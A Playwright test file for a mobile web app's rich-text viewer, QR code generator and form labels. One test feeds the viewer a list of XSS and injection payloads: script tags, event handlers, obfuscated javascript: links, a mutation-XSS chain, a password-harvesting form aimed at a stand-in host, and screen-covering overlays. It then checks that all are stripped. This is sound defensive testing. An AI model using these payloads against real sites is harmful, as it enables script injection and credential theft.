import jsQr from 'jsqr'
import { expect, type Page, test } from '@playwright/test'

test.beforeEach(({ page }) => page.goto('/preview/gallery.html'))

test.describe('markup from outside', () => {
  const shown = (page: Page) => page.locator('.rich-text')
  const show = (page: Page, markup: string) => page.getByLabel('markup').fill(markup)

  test('a tap on a web link is told and leads nowhere; other links are left to the phone', async ({ page }) => {
    await show(
      page,
      `<a href="https://estate.example.com/1?a=b&amp;c"><b>web</b></a> <a href="tel:4001">phone</a>
      <a href="#/workOrderList">inside</a>`,
    )
    const address = page.url()
    const host = address.replace(/#.*/, '')
    await page.getByText('web', { exact: true }).tap()
    await expect(page.getByText('RichText: https://estate.example.com/1?a=b&c')).toBeVisible()
    await page.getByText('inside', { exact: true }).tap()
    await expect(page.getByText(`RichText: ${host}#/workOrderList`)).toBeVisible()
    expect(page.url()).toBe(address)
    await expect(page.getByRole('link', { name: 'phone' })).toHaveAttribute('href', 'tel:4001')
  })

  test('how it looks is kept, and no picture or word is wider than its place', async ({ page }) => {
    await show(
      page,
      `<h1>A</h1><p class="ql-align-right" style="color: rgb(1, 2, 3); font-size: 30px">${'b'.repeat(200)}</p>
      <img width="3000" height="2000" src="data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw==">`,
    )
    await expect(shown(page).locator('p')).toHaveCSS('text-align', 'right')
    await expect(shown(page).locator('p')).toHaveCSS('color', 'rgb(1, 2, 3)')
    await expect(shown(page).locator('p')).toHaveCSS('font-size', '30px')
    const widths = await shown(page).evaluate((box) => [box.scrollWidth, box.clientWidth])
    expect(widths[0]).toBe(widths[1])
    const picture = (await shown(page).locator('img').boundingBox())!
    expect(picture.width).toBeCloseTo(picture.height, 0)
  })

  const run = 'document.title=`taken`'
  const attacks = {
    'a script': `<script>${run}</script><svg><script>${run}</script></svg>`,
    handlers: `<img src="x:" onerror="${run}"><p onclick="${run}" ontouchstart="${run}">tap</p>`,
    'a script in a link': `<a href="javascript:${run}">tap</a>`,
    'a disguised script in a link': `<a href=" java&#10;script:${run}">tap</a>`,
    'a script in a frame': `<iframe srcdoc="<script>parent.${run}</script>"></iframe><embed src="javascript:${run}">`,
    'a script behind broken markup': `<math><mtext><table><mglyph><style><img src="x:" onerror="${run}">`,
    'a form': '<form action="https://thief.example.com"><input name="password"><button>tap</button></form>',
    'a style sheet': '<style>.gallery { display: none }</style><link rel="stylesheet" href="data:text/css,*{}">',
    'a style over the screen': '<a href="https://a.b" style="position:fixed;top:0;left:0;width:999px;height:999px">tap</a>',
    'a style that lifts its text': '<p style="margin-top:-300px;transform:scale(99);line-height:0;font-size:999px">tap</p>',
    'a class of ours over the screen': '<div class="disable-mask">tap</div><div id="routerView">tap</div>',
    'a dialog': '<dialog open>tap</dialog><div popover>tap</div>',
  }

  test('nothing in it runs, asks for input or lies over the screen', async ({ page }) => {
    const title = await page.title()
    const dangers = 'script, iframe, embed, object, form, input, button, style, link, dialog, svg, math, [id]'
    for (const [name, markup] of Object.entries(attacks)) {
      await test.step(name, async () => {
        await show(page, `<p>${name}</p>${markup}`)
        await expect(shown(page).getByText(name)).toBeAttached()
        const lure = shown(page).getByText('tap').first()
        if (await lure.count()) await lure.dispatchEvent('click')

        await expect(shown(page).locator(dangers)).toHaveCount(0)
        await expect(shown(page).locator('[href^=" "], [href^=java], [onclick], [onerror], [popover]')).toHaveCount(0)
        expect(await page.title()).toBe(title)
        // What lies around it still takes taps.
        await page.getByRole('button', { name: 'normal' }).tap({ timeout: 3000 })
        await page.getByLabel('markup').tap({ timeout: 3000 })
      })
    }
  })
})

test.describe('QR codes', () => {
  const text = (page: Page) => page.getByLabel('QR text')
  const picture = (page: Page) => page.getByAltText('QR code')

  test('scanners read the text, with some white around the picture', async ({ page }) => {
    const sent = 'qrcode://nvr?str=8f14e45f-ceea-467f-a0c5-3b8f2d1c9e77&type=5&communityId=和风花园'
    await text(page).fill(sent)
    const read = async () => {
      const pixels = await picture(page).evaluate((img: HTMLImageElement) => {
        const canvas = document.createElement('canvas')
        canvas.width = canvas.height = img.naturalWidth + 40
        const context = canvas.getContext('2d')!
        context.fillStyle = 'white'
        context.fillRect(0, 0, canvas.width, canvas.height)
        context.drawImage(img, 20, 20)
        const { data } = context.getImageData(0, 0, canvas.width, canvas.height)
        return Array.from({ length: data.length / 4 }, (_, pixel) => (data[pixel * 4] ? 1 : 0)).join('')
      })
      const size = Math.sqrt(pixels.length)
      const colours = Uint8ClampedArray.from([...pixels].flatMap((light) => Array(4).fill(Number(light) * 255)))
      return { size, text: jsQr(colours, size, size)?.data }
    }
    await expect.poll(read).toEqual({ size: 320, text: sent })
  })

  test('a text too long for any code is refused', async ({ page }) => {
    await text(page).fill('长'.repeat(1000))
    await expect(picture(page)).toHaveCount(0)
    await expect(page.getByText('too long')).toBeVisible()
  })
})

test('a tap on the label of a row goes to its field', async ({ page }) => {
  await page.getByText('访客姓名').tap()
  await expect(page.getByLabel('访客姓名')).toBeFocused()
})
